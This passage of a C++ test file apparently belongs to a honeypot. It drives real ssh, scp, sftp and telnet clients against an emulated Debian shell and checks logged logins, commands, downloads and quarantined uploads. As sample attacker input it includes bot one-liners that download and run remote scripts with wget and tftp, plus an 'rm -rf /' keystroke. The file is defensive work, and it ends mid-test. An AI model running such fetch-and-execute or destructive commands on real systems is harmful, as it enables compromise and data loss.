// The emulated shell behind the Telnet and SSH decoys, through the real clients on a pty
// (OpenSSH's ssh and inetutils telnet driven by expect, ssh with sshpass for `exec`), on
// loopback inside a network namespace of this process's own; and the Telnet conversation's
// shell apart from any socket.
#include "decoys/listener_manager.h"

#include "core/app_files.h"
#include "core/sha256.h"
#include "decoys/decoy_test_util.h"
#include "decoys/protocols/telnet.h"
#include "decoys/shell/machine.h"
#include "decoys/shell_service.h"
#include "support/temp_app_dir.h"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <csignal>
#include <sys/socket.h>
#include <netinet/in.h>
#include <thread>
#include <mutex>
#include <atomic>
#include <fcntl.h>
#include <poll.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <sstream>
#include <string>
#include <vector>

namespace vantrel {
namespace {

using namespace std::chrono_literals;
using Json = nlohmann::ordered_json;

// Evaluated once, before any test runs, when this file's statics are set up. It is empty when
// entering a private network namespace worked; otherwise it holds the reason, which the skip
// messages print when a port cannot be opened.
const std::string netns_problem = test::enter_private_netns();

// Outcome of one child process. The status stays -1 when the pipe could not be made or the child
// did not exit normally, for example when it was killed at the time limit. The output holds its
// stdout and stderr interleaved.
struct Ran {
    int status = -1;
    std::string output;
};

// Runs `argv` with its output collected, killed (by its own pid) after `limit`.
Ran run(const std::vector<std::string>& argv, std::chrono::seconds limit = 40s) {
    // Returned unchanged, with status -1 and no output, if the pipe cannot be created.
    Ran result;
    int out[2];
    // O_CLOEXEC keeps these ends out of unrelated children. dup2 gives the child's descriptors 1
    // and 2 copies without the flag, so only those survive exec.
    if (::pipe2(out, O_CLOEXEC) != 0)
        return result;
    const pid_t pid = ::fork();
    // In the child, stdout and stderr both go into one pipe, and stdin is /dev/null, so a tool
    // that reads input sees end of file at once instead of blocking.
    if (pid == 0) {
        ::dup2(out[1], 1);
        ::dup2(out[1], 2);
        const int null = ::open("/dev/null", O_RDONLY);
        ::dup2(null, 0);
        // The pointers point into the caller's strings, which live until execvp replaces the
        // process image.
        std::vector<char*> args;
        for (const auto& a : argv)
            args.push_back(const_cast<char*>(a.c_str()));
        args.push_back(nullptr);
        ::execvp(args[0], args.data());
        ::_exit(127);
    }
    ::close(out[1]);
    // One deadline for the whole run. Each pass recomputes the time left, so a chatty child cannot
    // stretch the limit.
    const auto end = std::chrono::steady_clock::now() + limit;
    char buf[4096];
    for (;;) {
        pollfd p{out[0], POLLIN, 0};
        const auto left = std::chrono::duration_cast<std::chrono::milliseconds>(end - std::chrono::steady_clock::now());
        // Past the deadline the child is killed, and waitpid below still reaps it, so no zombie is
        // left behind.
        if (left <= 0ms) {
            ::kill(pid, SIGKILL);
            break;
        }
        // A timeout or an interrupted poll goes back round to recheck the deadline rather than
        // reading.
        if (::poll(&p, 1, static_cast<int>(left.count())) <= 0)
            continue;
        const ssize_t n = ::read(out[0], buf, sizeof buf);
        // Zero means every holder of the write end closed it; a negative result also ends the
        // collection.
        if (n <= 0)
            break;
        result.output.append(buf, static_cast<std::size_t>(n));
    }
    ::close(out[0]);
    int status = 0;
    ::waitpid(pid, &status, 0);
    // Only a normal exit yields a real status. Death by signal, including the SIGKILL above, gives
    // -1.
    result.status = WIFEXITED(status) ? WEXITSTATUS(status) : -1;
    return result;
}

// True only when `command -v` exits 0 in sh, meaning the program is found on PATH.
bool have(const char* program) {
    return run({"sh", "-c", std::string("command -v ") + program}).status == 0;
}

// Waits up to 20 seconds for `count` event lines and parses each as JSON. Lines accumulate across
// sessions in one app directory, so callers pass a running total and look at the last element.
std::vector<Json> wait_events(std::size_t count) {
    std::vector<Json> all;
    for (const auto& line : test::wait_for_lines(count, 20s))
        all.push_back(Json::parse(line));
    return all;
}

// One accepted pair, root/admin. `root_any_from_attempt` 2 lets root in with any password from its
// second attempt on, which the Telnet test exercises.
const char* SHELL_LOGINS = R"({"shell_logins": {"pairs": [["root", "admin"]], "root_any_from_attempt": 2}})";

// Every shell built here uses the Debian 12 machine with host name web01, which is why prompts
// read `root@web01:...`.
std::shared_ptr<decoys::ShellService> shell_service(const char* settings = SHELL_LOGINS) {
    return std::make_shared<decoys::ShellService>(decoys::shell::shell_settings(Settings::parse(settings)),
                                                  decoys::shell::shell_debian_12(), "web01", APP_DIR());
}

// The recording the event names: a valid asciicast v2 header, then output events in time
// order; gives their text joined.
std::string check_recording(const Json& event) {
    EXPECT_TRUE(event.contains("session_log")) << event.dump();
    // On a missing `session_log`, the empty text makes the caller's content checks fail too,
    // instead of reading a file that does not exist.
    if (!event.contains("session_log"))
        return {};
    const std::string relative = event["session_log"];
    // The event holds a path relative to the app directory, under `sessions/`.
    EXPECT_TRUE(relative.starts_with("sessions/")) << relative;
    const auto path = APP_DIR() / relative;
    struct stat info {};
    EXPECT_EQ(::stat(path.c_str(), &info), 0) << path;
    // The recording file must be 0600 and its directory 0700.
    EXPECT_EQ(info.st_mode & 0777, 0600u);
    EXPECT_EQ(::stat((APP_DIR() / "sessions").c_str(), &info), 0);
    EXPECT_EQ(info.st_mode & 0777, 0700u);
    std::ifstream file(path);
    std::string line;
    // The first line is the asciicast v2 header; every following line is one event.
    EXPECT_TRUE(std::getline(file, line));
    const auto header = nlohmann::json::parse(line);
    EXPECT_EQ(header["version"], 2);
    EXPECT_TRUE(header["width"].is_number_unsigned() && header["height"].is_number_unsigned());
    EXPECT_TRUE(header["timestamp"].is_number());
    std::string text;
    // Starting at 0 also requires the first event's time to be non-negative.
    double previous = 0;
    while (std::getline(file, line)) {
        const auto e = nlohmann::json::parse(line);
        EXPECT_TRUE(e.is_array() && e.size() == 3u) << line;
        EXPECT_GE(e[0].get<double>(), previous);
        previous = e[0].get<double>();
        // Only output events are expected. Their third element is the text, concatenated in file
        // order into the returned string.
        EXPECT_EQ(e[1], "o");
        text += e[2].get<std::string>();
    }
    return text;
}

// Fixture for the real-client tests. Each test gets a fresh temporary app directory and a manager
// serving SSH on 22 and Telnet on 23.
class ShellClients : public ::testing::Test {
protected:
    // GTEST_SKIP inside SetUp returns from SetUp and skips the test body, both when a tool is
    // missing and when a port cannot be bound.
    void SetUp() override {
        for (const char* tool : {"ssh", "sshpass", "telnet", "expect"}) {
            if (!have(tool))
                GTEST_SKIP() << tool << " is missing (scripts/bootstrap installs it)";
        }
        DecoyOptions options;
        options.mode = decoys::DecoyMode::interactive;
        // The 20-second overall and 5-second idle limits bound each connection, so a stuck client
        // cannot hold the test past the run() deadline.
        options.limits.overall = 20s;
        options.limits.idle = 5s;
        options.persona = decoys::find_persona("debian-12");
        options.shell = shell_service();
        manager = std::make_unique<HoneypotListenerManager>(options);
        for (const int port : {22, 23}) {
            if (!manager->listen_port(port).ok)
                GTEST_SKIP() << "cannot listen on port " << port << "; "
                             << (netns_problem.empty() ? "in a private network namespace" : netns_problem);
        }
    }

    // Prefixes the script with a 15-second timeout for each expect step and runs it from a file in
    // the temporary directory. run()'s 40-second limit still bounds the whole script.
    Ran expect(const std::string& script) {
        const auto file = app_dir.path() / "drive.exp";
        test::write_file(file, "set timeout 15\n" + script);
        return run({"expect", "-f", file.string()});
    }

    test::TempAppDir app_dir{"vantrel-shell-"};
    std::unique_ptr<HoneypotListenerManager> manager;
};

// A bot-style one-liner. It is recorded as a single command, and its wget URL becomes the
// session's one download.
const std::string BOT_LINE =
    "uname -a; cat /proc/cpuinfo | grep name | wc -l; cd /tmp; wget http://10.0.0.1/x.sh; chmod +x x.sh; ./x.sh";

// `-tt` forces a pty, and the password options keep ssh from trying keys. Waiting for the `/tmp`
// prompt proves the `cd` inside the line changed the shell's directory.
TEST_F(ShellClients, SshWithAPtyRunsABotOneLiner) {
    const Ran r = expect(R"(
spawn ssh -tt -p 22 -o StrictHostKeyChecking=no -o UserKnownHostsFile=/dev/null -o LogLevel=ERROR -o PreferredAuthentications=password -o PubkeyAuthentication=no root@127.0.0.1
expect "password:"
send "admin\r"
expect "root@web01:~# "
send ")" + BOT_LINE + R"(\r"
expect "root@web01:/tmp# "
send "exit\r"
expect eof
)");
    EXPECT_EQ(r.status, 0) << r.output;
    // Through a pty each line ends in CRLF. The `2` is the emulated CPU count from the grep/wc
    // pipeline.
    EXPECT_NE(r.output.find("Linux web01 6.1.0-18-amd64 #1 SMP PREEMPT_DYNAMIC Debian 6.1.76-1 (2024-02-01) x86_64 "
                            "GNU/Linux\r\n2\r\n"),
              std::string::npos)
        << r.output;
    EXPECT_NE(r.output.find("Connecting to 10.0.0.1:80... failed: Connection refused.\r\n"), std::string::npos);
    EXPECT_NE(r.output.find("-bash: ./x.sh: No such file or directory"), std::string::npos);

    // One login, one event. It is written once the session closes after `exit`.
    const auto events = wait_events(1);
    ASSERT_EQ(events.size(), 1u);
    const Json& e = events[0];
    EXPECT_EQ(e["logins"], Json::parse(R"([{"user": "root", "password": "admin"}])"));
    // `exit` is recorded as a command like any other line typed at the prompt.
    EXPECT_EQ(e["commands"], Json::array({BOT_LINE, "exit"}));
    EXPECT_EQ(e["downloads"], Json::array({"http://10.0.0.1/x.sh"}));
    EXPECT_EQ(e["terminal"], "xterm");
    // In the payload, each command line appears after a `$ ` marker.
    EXPECT_NE(e["payload"].get<std::string>().find("$ " + BOT_LINE), std::string::npos) << e.dump();
    const std::string seen = check_recording(e);
    // The recording starts with the greeting, shows the prompt followed by the echoed line, and
    // ends with the echoed `exit` and the shell's `logout`.
    EXPECT_TRUE(seen.starts_with("Linux web01 6.1.0-18-amd64")) << seen;
    EXPECT_NE(seen.find("root@web01:~# " + BOT_LINE + "\r\n"), std::string::npos) << seen;
    EXPECT_TRUE(seen.ends_with("exit\r\nlogout\r\n")) << seen;
}

TEST_F(ShellClients, SshExecRunsOneCommand) {
    // Without -t, ssh runs the line as an exec request, so there is no pty. The output therefore
    // uses bare `\n`, with no greeting and no prompt.
    const Ran r = run({"sshpass", "-p", "admin", "ssh", "-p", "22", "-o", "StrictHostKeyChecking=no", "-o",
                       "UserKnownHostsFile=/dev/null", "-o", "LogLevel=ERROR", "-o", "PubkeyAuthentication=no",
                       "root@127.0.0.1", "uname -a; cat /etc/hostname; wget -q 10.0.0.9/y"});
    EXPECT_EQ(r.output, "Linux web01 6.1.0-18-amd64 #1 SMP PREEMPT_DYNAMIC Debian 6.1.76-1 (2024-02-01) x86_64 "
                        "GNU/Linux\nweb01\n");
    EXPECT_EQ(r.status, 4); // wget's status for a failed download, as ssh hands it on
    const auto events = wait_events(1);
    ASSERT_EQ(events.size(), 1u);
    EXPECT_EQ(events[0]["commands"], Json::array({"uname -a; cat /etc/hostname; wget -q 10.0.0.9/y"}));
    EXPECT_EQ(events[0]["downloads"], Json::array({"http://10.0.0.9/y"}));
    // For an exec session, the recording's text is exactly what the client printed.
    EXPECT_EQ(check_recording(events[0]), r.output);
}

// scp's old protocol (-O), scp over SFTP (OpenSSH 9's default) and sftp's put: each file
// lands in the quarantine under its hash, in `uploads`, and in the session's files.
TEST_F(ShellClients, ScpAndSftpUploadsAreQuarantined) {
    // 200000 bytes produced by a fixed arithmetic formula, so every run uploads the same data with
    // the same hash.
    std::string bytes;
    for (std::size_t i = 0; i < 200'000; ++i) // more than one SFTP write and one channel window
        bytes += static_cast<char>((i * 2654435761u) >> 13);
    // The magic is written as two literals because `"\x7fELF"` would read `E` and `F` as further
    // hex digits of the escape.
    bytes.replace(0, 4,
                  "\x7f"
                  "ELF");
    const auto local = app_dir.path() / "payload.bin";
    test::write_file(local, bytes);
    const std::string hash = sha256_hex_of(bytes);
    // Uppercase `-P` is the port option of both scp and sftp.
    const std::vector<std::string> ssh_options = {"-P", "22",
                                                  "-o", "StrictHostKeyChecking=no",
                                                  "-o", "UserKnownHostsFile=/dev/null",
                                                  "-o", "LogLevel=ERROR",
                                                  "-o", "PubkeyAuthentication=no"};
    // sftp runs this batch file: put the file under a new name, then list /tmp to show it.
    const auto batch = app_dir.path() / "batch";
    test::write_file(batch, "put " + local.string() + " /tmp/kit.bin\nls -l /tmp\n");
    // `via` is the transport the upload event must name. `command` is what `commands` must hold:
    // legacy scp runs `scp -t` as a remote command, while both SFTP paths record no command.
    struct Case {
        const char* name;
        std::vector<std::string> tool;
        std::string target;
        std::string via;
        std::string command; // what `commands` shows
    } cases[] = {
        {"scp -O", {"scp", "-O"}, "root@127.0.0.1:/tmp/", "scp", "scp -t /tmp/"},
        {"scp over sftp", {"scp", "-s"}, "root@127.0.0.1:/tmp/", "sftp", ""},
        {"sftp put", {"sftp", "-o", "BatchMode=no", "-b", batch.string()}, "root@127.0.0.1", "sftp", ""},
    };
    std::size_t sessions = 0;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        std::vector<std::string> argv = {"sshpass", "-p", "admin"};
        argv.insert(argv.end(), c.tool.begin(), c.tool.end());
        argv.insert(argv.end(), ssh_options.begin(), ssh_options.end());
        // scp takes the local file as an argument; sftp gets it from the batch file.
        if (c.tool[0] == "scp")
            argv.push_back(local.string());
        argv.push_back(c.target);
        const Ran r = run(argv);
        EXPECT_EQ(r.status, 0) << r.output;
        // scp keeps the local file name, while the sftp put renames the file to kit.bin.
        const std::string name = c.tool[0] == "sftp" ? "kit.bin" : "payload.bin";
        if (c.tool[0] == "sftp") { // the listing after the put shows it with its size
            EXPECT_NE(r.output.find(std::to_string(bytes.size()) + " Jan  8 10:02 " + name), std::string::npos)
                << r.output;
        }
        // Each case is a new session, so the expected number of lines grows by one per case.
        const auto events = wait_events(++sessions); // the day's lines so far
        ASSERT_EQ(events.size(), sessions);
        const Json& e = events.back();
        ASSERT_EQ(e["uploads"].size(), 1u) << e.dump();
        const Json& u = e["uploads"][0];
        EXPECT_EQ(u["name"], name);
        EXPECT_EQ(u["path"], "/tmp/" + name);
        EXPECT_EQ(u["via"], c.via);
        EXPECT_EQ(u["size"], bytes.size());
        EXPECT_EQ(u["sha256"], hash);
        EXPECT_EQ(u["quarantined"], true);
        EXPECT_EQ(e["commands"], c.command.empty() ? Json::array() : Json::array({c.command}));
        // The quarantined copy is named by its SHA-256, is 0600, and holds exactly the uploaded
        // bytes.
        const auto kept = app_dir.path() / "quarantine" / hash;
        struct stat info {};
        ASSERT_EQ(::stat(kept.c_str(), &info), 0);
        EXPECT_EQ(info.st_mode & 0777, 0600u);
        EXPECT_EQ(test::read_file(kept), bytes);
    }
    // Three uploads of the same bytes: one file.
    EXPECT_EQ(std::distance(std::filesystem::directory_iterator(app_dir.path() / "quarantine"), {}), 1);
}

TEST_F(ShellClients, SshWrongPasswordIsStillRefused) {
    // `admin` is not an accepted user, and NumberOfPasswordPrompts=1 makes ssh give up after the
    // first refusal instead of retrying.
    const Ran r = run({"sshpass", "-p", "nope", "ssh", "-p", "22", "-o", "StrictHostKeyChecking=no", "-o",
                       "UserKnownHostsFile=/dev/null", "-o", "LogLevel=ERROR", "-o", "PubkeyAuthentication=no", "-o",
                       "NumberOfPasswordPrompts=1", "admin@127.0.0.1", "id"});
    // ssh exits nonzero after the refusal.
    EXPECT_NE(r.status, 0);
    const auto events = wait_events(1);
    ASSERT_EQ(events.size(), 1u);
    // The refused attempt still yields an event, but one with no commands and no recording, since
    // no shell was opened.
    EXPECT_FALSE(events[0].contains("commands")) << events[0].dump();
    EXPECT_FALSE(events[0].contains("session_log"));
}

TEST_F(ShellClients, TelnetBusyboxProbeAfterTheRuleLetsRootIn) {
    // The first password is refused; from the second attempt on root gets in with any.
    const Ran r = expect(R"(
spawn telnet 127.0.0.1 23
expect "login: "
send "root\r"
expect "Password: "
send "wrong\r"
expect "Login incorrect"
expect "login: "
send "root\r"
expect "Password: "
send "whatever\r"
expect "root@web01:~# "
send "enable\r"
expect "root@web01:~# "
send "system\r"
expect "root@web01:~# "
send "shell\r"
expect "root@web01:~# "
send "sh\r"
expect "root@web01:~# "
send "/bin/busybox ECCHI\r"
expect "ECCHI: applet not found"
expect "root@web01:~# "
send "tftp -g -r m.arm 10.0.0.5; exit\r"
expect eof
)");
    // The script ends on eof, after the shell closes the connection following `exit`.
    EXPECT_EQ(r.status, 0) << r.output;
    const auto events = wait_events(1);
    ASSERT_EQ(events.size(), 1u);
    const Json& e = events[0];
    EXPECT_EQ(e["protocol"], "telnet");
    // Both attempts are logged, the refused one included, in the order they were made.
    EXPECT_EQ(e["logins"],
              Json::parse(R"([{"user": "root", "password": "wrong"}, {"user": "root", "password": "whatever"}])"));
    EXPECT_EQ(e["commands"], Json::array({"enable", "system", "shell", "sh", "/bin/busybox ECCHI",
                                          "tftp -g -r m.arm 10.0.0.5; exit"}));
    EXPECT_EQ(e["downloads"], Json::array({"tftp://10.0.0.5/m.arm"}));
    const std::string seen = check_recording(e);
    // The Telnet recording uses CRLF as well: the probe's echo, the busybox reply and the next
    // prompt appear back to back.
    EXPECT_NE(seen.find("/bin/busybox ECCHI\r\nECCHI: applet not found\r\nroot@web01:~# "), std::string::npos) << seen;
}

// A small HTTP server on loopback inside the test's namespace: counts the connections it
// takes, serves `BINARY` at /bins/x.arm7 and redirects /r there.
class HttpStub {
public:
    // Split in two for the same reason as the upload payload: `\x7fE` would otherwise read as one
    // hex escape.
    static constexpr const char* BINARY = "\x7f"
                                          "ELF fetched payload";

    // SO_REUSEADDR lets each case in a loop bind port 8081 again while the previous listener's
    // connections linger. If bind or listen fails, `ready` stays false and no thread starts.
    explicit HttpStub(int port) {
        fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        const int on = 1;
        ::setsockopt(fd, SOL_SOCKET, SO_REUSEADDR, &on, sizeof on);
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_port = htons(static_cast<std::uint16_t>(port));
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        ready = ::bind(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0 && ::listen(fd, 16) == 0;
        if (ready)
            thread = std::thread([this] { serve(); });
    }
    // serve() polls in 50 ms steps, so it notices `stopping` within one step. The socket is closed
    // only after the thread has joined.
    ~HttpStub() {
        stopping = true;
        if (thread.joinable())
            thread.join();
        ::close(fd);
    }
    bool ready = false;
    // Atomic because serve() increments it on its own thread while the test reads it.
    std::atomic<int> connections{0};
    // Returns a copy taken under the lock, so the caller can compare it while serve() keeps
    // appending.
    std::vector<std::string> paths() {
        std::lock_guard guard(lock);
        return seen;
    }

private:
    // Handles one connection at a time, start to finish: read the request head, record the path,
    // answer, close.
    void serve() {
        while (!stopping) {
            pollfd p{fd, POLLIN, 0};
            if (::poll(&p, 1, 50) <= 0)
                continue;
            const int client = ::accept4(fd, nullptr, nullptr, SOCK_CLOEXEC);
            if (client < 0)
                continue;
            ++connections;
            std::string request;
            char buf[2048];
            // Reads until the blank line that ends the headers. A client silent for two seconds,
            // or closed, ends the read with whatever has arrived.
            while (request.find("\r\n\r\n") == std::string::npos) {
                pollfd c{client, POLLIN, 0};
                if (::poll(&c, 1, 2000) <= 0)
                    break;
                const ssize_t n = ::read(client, buf, sizeof buf);
                if (n <= 0)
                    break;
                request.append(buf, static_cast<std::size_t>(n));
            }
            // For `GET /r HTTP/1.0`, start is 4 and the path is `/r`.
            const std::size_t start = request.find(' ') + 1;
            const std::string path = request.substr(start, request.find(' ', start) - start);
            {
                std::lock_guard guard(lock);
                // Every path is recorded, including those answered with 404, so a stray request
                // still shows up in paths().
                seen.push_back(path);
            }
            const std::string body = BINARY;
            // `/r` redirects to the binary, so a client that follows it makes a second connection.
            // Anything other than the two known paths gets an empty 404.
            const std::string answer =
                path == "/r" ? "HTTP/1.0 302 Found\r\nLocation: /bins/x.arm7\r\nContent-Length: 0\r\n\r\n"
                : path == "/bins/x.arm7"
                    ? "HTTP/1.0 200 OK\r\nContent-Length: " + std::to_string(body.size()) + "\r\n\r\n" + body
                    : "HTTP/1.0 404 Not Found\r\nContent-Length: 0\r\n\r\n";
            (void)!::write(client, answer.data(), answer.size());
            ::close(client);
        }
    }
    // The listening socket, shared by the constructor, serve() and the destructor.
    int fd = -1;
    std::atomic<bool> stopping{false};
    std::mutex lock;
    std::vector<std::string> seen;
    std::thread thread;
};

// fetch_downloads: off, nothing is ever fetched; on, http addresses are fetched into the
// quarantine (following redirects) and the event waits for them; loopback and private
// addresses only when the settings allow them, never by default.
TEST(ShellFetches, OnlyWhenAskedAndNeverInwardsByDefault) {
    // This test does not use the fixture, so it checks its own tools and binds only port 22.
    for (const char* tool : {"ssh", "sshpass"}) {
        if (!have(tool))
            GTEST_SKIP() << tool << " is missing (scripts/bootstrap installs it)";
    }
    const std::string hash = sha256_hex_of(HttpStub::BINARY);
    // Three downloads: a direct wget, a curl through the redirect, and a tftp get that is recorded
    // but never fetched.
    const std::string command = "cd /tmp; wget http://127.0.0.1:8081/bins/x.arm7; curl -O http://127.0.0.1:8081/r; "
                                "tftp -g -r t 127.0.0.1";
    struct Case {
        const char* name;
        const char* fetch; // the fetch_downloads member, "" for none
        // `connections` and `paths` are what the stub must have seen. `fetched` tells whether the
        // uploads carry a hash or an error.
        int connections;
        std::vector<std::string> paths;
        bool fetched;
    } cases[] = {
        {"absent", "", 0, {}, false},
        {"false", R"(, "fetch_downloads": false)", 0, {}, false},
        {"on, loopback refused", R"(, "fetch_downloads": true)", 0, {}, false},
        {"on, private allowed",
         R"(, "fetch_downloads": {"seconds": 10, "private_addresses": true})",
         3,
         {"/bins/x.arm7", "/r", "/bins/x.arm7"},
         true},
    };
    std::size_t sessions = 0;
    // One app directory across all cases, so event lines accumulate and `sessions` counts them.
    // The server and manager are rebuilt for each case.
    test::TempAppDir app_dir{"vantrel-fetch-"};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        HttpStub server(8081);
        ASSERT_TRUE(server.ready);
        // The fetch member is spliced in before the closing brace. With "" the settings hold only
        // `shell_logins`.
        const std::string settings = std::string(R"({"shell_logins": {"pairs": [["root", "admin"]]})") + c.fetch + "}";
        DecoyOptions options;
        options.mode = decoys::DecoyMode::interactive;
        options.persona = decoys::find_persona("debian-12");
        options.shell = shell_service(settings.c_str());
        HoneypotListenerManager manager(options);
        // This skip reason prints netns_problem alone, which is empty when the namespace was
        // entered.
        if (!manager.listen_port(22).ok)
            GTEST_SKIP() << "cannot listen on port 22; " << netns_problem;
        const Ran r = run({"sshpass", "-p", "admin", "ssh", "-p", "22", "-o", "StrictHostKeyChecking=no", "-o",
                           "UserKnownHostsFile=/dev/null", "-o", "LogLevel=ERROR", "-o", "PubkeyAuthentication=no",
                           "root@127.0.0.1", command});
        const auto events = wait_events(++sessions);
        ASSERT_EQ(events.size(), sessions);
        const Json& e = events.back();
        // All three URLs are recorded whether or not anything is fetched.
        EXPECT_EQ(e["downloads"],
                  Json::array({"http://127.0.0.1:8081/bins/x.arm7", "http://127.0.0.1:8081/r", "tftp://127.0.0.1/t"}));
        std::this_thread::sleep_for(200ms); // a fetch that should not be there has had its moment
        // With fetching on and no private addresses allowed, loopback is refused before any
        // connection. Only the last case reaches the stub, with three connections: the binary, the
        // redirect, and the binary again.
        EXPECT_EQ(server.connections, c.connections);
        EXPECT_EQ(server.paths(), c.paths);
        // For cases where fetching is off, no upload entries are written at all.
        if (c.fetch[0] == '\0' || std::string(c.fetch).find("false") != std::string::npos) {
            EXPECT_EQ(e["uploads"], Json::array()) << e.dump();
            continue;
        }
        // tftp is only recorded: two entries, in the order the fetches ended.
        ASSERT_EQ(e["uploads"].size(), 2u) << e.dump();
        // Every fetch entry names `via` fetch. Fetched ones carry the stub's hash and are
        // quarantined; refused ones carry no hash and an error mentioning an internal address.
        for (const Json& u : e["uploads"]) {
            EXPECT_EQ(u["via"], "fetch");
            if (c.fetched) {
                EXPECT_EQ(u["sha256"], hash) << u.dump();
                EXPECT_EQ(u["quarantined"], true);
                EXPECT_EQ(test::read_file(app_dir.path() / "quarantine" / hash), HttpStub::BINARY);
            } else {
                EXPECT_FALSE(u.contains("sha256"));
                EXPECT_NE(u["error"].get<std::string>().find("internal address"), std::string::npos) << u.dump();
            }
        }
        // The first entry belongs to whichever fetch ended first. Its name is the last segment of
        // its own URL, not of the redirect target.
        EXPECT_EQ(e["uploads"][0]["name"], e["uploads"][0]["url"] == "http://127.0.0.1:8081/r" ? "r" : "x.arm7");
    }
}

TEST(ShellSettingsFile, TheProgramsSettingsLetTheLoginIn) {
    test::TempAppDir dir{"vantrel-shell-settings-"};
    // The settings file in the temporary directory is the only source of the mode, persona and
    // accepted login here.
    test::write_file(dir.path() / "honeypot_config.json",
                     R"({"decoy_mode": "interactive", "persona": "debian-12",
                         "shell_logins": {"pairs": [["root", "admin"]]}})");
    HoneypotListenerManager manager; // reads the settings file
    if (!manager.listen_port(23).ok)
        GTEST_SKIP() << "cannot listen on port 23; " << netns_problem;
    // Typed before the daemon's negotiation is answered: still the login, then the shell.
    const auto exchange =
        test::talk(23, "root\r\nadmin\r\nwget http://10.0.0.1/a\r\nexit\r\n", test::PeerMode::keep_open);
    // The exchange sends all of its input at once and keeps the connection open while the shell
    // answers.
    EXPECT_TRUE(exchange.connected);
    const auto events = wait_events(1);
    ASSERT_EQ(events.size(), 1u);
    EXPECT_EQ(events[0]["commands"], Json::array({"wget http://10.0.0.1/a", "exit"}));
    EXPECT_EQ(events[0]["downloads"], Json::array({"http://10.0.0.1/a"}));
    (void)check_recording(events[0]);
}

// Apart from any socket: the telnet conversation as a peer types into it.
std::string type(decoys::TelnetConversation& c, const std::string& text) {
    return c.feed(text);
}

// A daemon that greets at once: no negotiation to wait for.
const decoys::TelnetIdentity& greeting_at_once() {
    // Built once and kept for the program's life; the returned reference is shared by every
    // conversation below.
    static const decoys::TelnetIdentity identity = [] {
        decoys::TelnetIdentity id = decoys::telnet_windows_server_2019();
        // Clearing the opening leaves no negotiation to answer before the login prompt.
        id.opening.clear();
        return id;
    }();
    return identity;
}

TEST(TelnetShell, CapsRefuseTheLoginAndTheSessionEndsAtItsCommandCap) {
    test::TempAppDir dir{"vantrel-shell-caps-"};
    // `sessions_per_source` 1 allows one open shell per peer address. `commands` 2 ends a session
    // after its second command.
    auto service = shell_service(R"({"shell_logins": {"pairs": [["root", "admin"]], "sessions_per_source": 1,
                                     "commands": 2}})");
    const auto& identity = greeting_at_once();
    // All three conversations share one service, which keeps the per-source count and the
    // open-shell total.
    decoys::TelnetConversation first(identity, service), second(identity, service), other(identity, service);
    first.set_peer("203.0.113.7");
    second.set_peer("203.0.113.7");
    other.set_peer("198.51.100.1");
    // Starting each conversation emits its login prompt; that output is not checked.
    for (auto* c : {&first, &second, &other})
        (void)c->start();
    EXPECT_NE(type(first, "root\r\nadmin\r\n").find("root@web01:~# "), std::string::npos);
    // Only the first login has opened a shell so far.
    EXPECT_EQ(service->open_shells(), 1u);
    // The same source past its cap: refused as any wrong password.
    EXPECT_NE(type(second, "root\r\nadmin\r\n").find("Login Failed"), std::string::npos);
    EXPECT_NE(type(other, "root\r\nadmin\r\n").find("root@web01:~# "), std::string::npos);
    // Longer limits appear only for a conversation that opened a shell.
    EXPECT_TRUE(first.longer_limits().has_value());
    EXPECT_FALSE(second.longer_limits().has_value());

    (void)type(first, "id\r\n");
    EXPECT_FALSE(first.finished());
    // Exactly the echo and the answer, with no prompt after it, because this second command
    // reached the cap.
    EXPECT_EQ(type(first, "echo hi\r\n"), "echo hi\r\nhi\r\n");
    EXPECT_TRUE(first.finished()); // the second command was its last
    EXPECT_EQ(first.record.extra["commands"], Json::array({"id", "echo hi"}));
    EXPECT_TRUE(first.record.extra.contains("session_log"));
}

// Each row feeds keys to a fresh terminal and compares the exact bytes sent back and the commands
// recorded.
TEST(ShellTerminal, KeystrokesAsATerminalAndAsAPipe) {
    test::TempAppDir dir{"vantrel-shell-keys-"};
    auto service = shell_service();
    struct Row {
        const char* name;
        bool tty;
        std::string keys;
        std::string expected;
        std::vector<std::string> commands;
    };
    // CR followed by LF or NUL, and a lone LF, each end one line. DEL erases a character with `\b
    // \b`. Ctrl-C prints `^C` and discards the line. Ctrl-D logs out and is recorded as `exit`.
    // Without a tty there is no echo or prompt and lines end in bare `\n`. Other control bytes are
    // dropped.
    const Row rows[] = {
        {"cr lf", true, "id\r\n", "id\r\nuid=0(root) gid=0(root) groups=0(root)\r\nroot@web01:~# ", {"id"}},
        {"cr nul", true, std::string("pwd\r\0", 5), "pwd\r\n/root\r\nroot@web01:~# ", {"pwd"}},
        {"lone lf", true, "pwd\n", "pwd\r\n/root\r\nroot@web01:~# ", {"pwd"}},
        {"backspace", true, "pwdx\x7f\r", "pwdx\b \b\r\n/root\r\nroot@web01:~# ", {"pwd"}},
        {"ctrl c drops the line",
         true,
         "rm -rf /\x03id\r",
         "rm -rf /^C\r\nroot@web01:~# id\r\nuid=0(root) gid=0(root) groups=0(root)\r\nroot@web01:~# ",
         {"id"}},
        {"ctrl d logs out", true, "\x04", "logout\r\n", {"exit"}},
        {"pipe: no echo, no prompt", false, "echo a\necho b\r\n", "a\nb\n", {"echo a", "echo b"}},
        {"controls dropped", true, "echo\x01\x1b ok\r", "echo ok\r\nok\r\nroot@web01:~# ", {"echo ok"}},
    };
    for (const Row& row : rows) {
        // Each terminal needs a place taken from the service for its source. finish() gives it
        // back, which is why this succeeds on every row.
        ASSERT_TRUE(service->take("192.0.2.1"));
        // The trailing arguments give the tty flag, an 80 by 24 size and the terminal type.
        decoys::ShellTerminal terminal(*service, "root", "192.0.2.1", row.tty, 80, 24, "xterm");
        (void)terminal.start();
        EXPECT_EQ(terminal.keys(row.keys), row.expected) << row.name;
        decoys::ConversationRecord record;
        // finish() writes the session's commands into the record.
        terminal.finish(record, 22);
        EXPECT_EQ(record.extra["commands"], Json(row.commands)) << row.name;
    }
    EXPECT_EQ(service->open_shells(), 0u); // every terminal gave its place back
}

TEST(TelnetShell, WithoutShellLoginsEveryLoginIsRefused) {
    // Built without a shell service, so no login can open a shell.
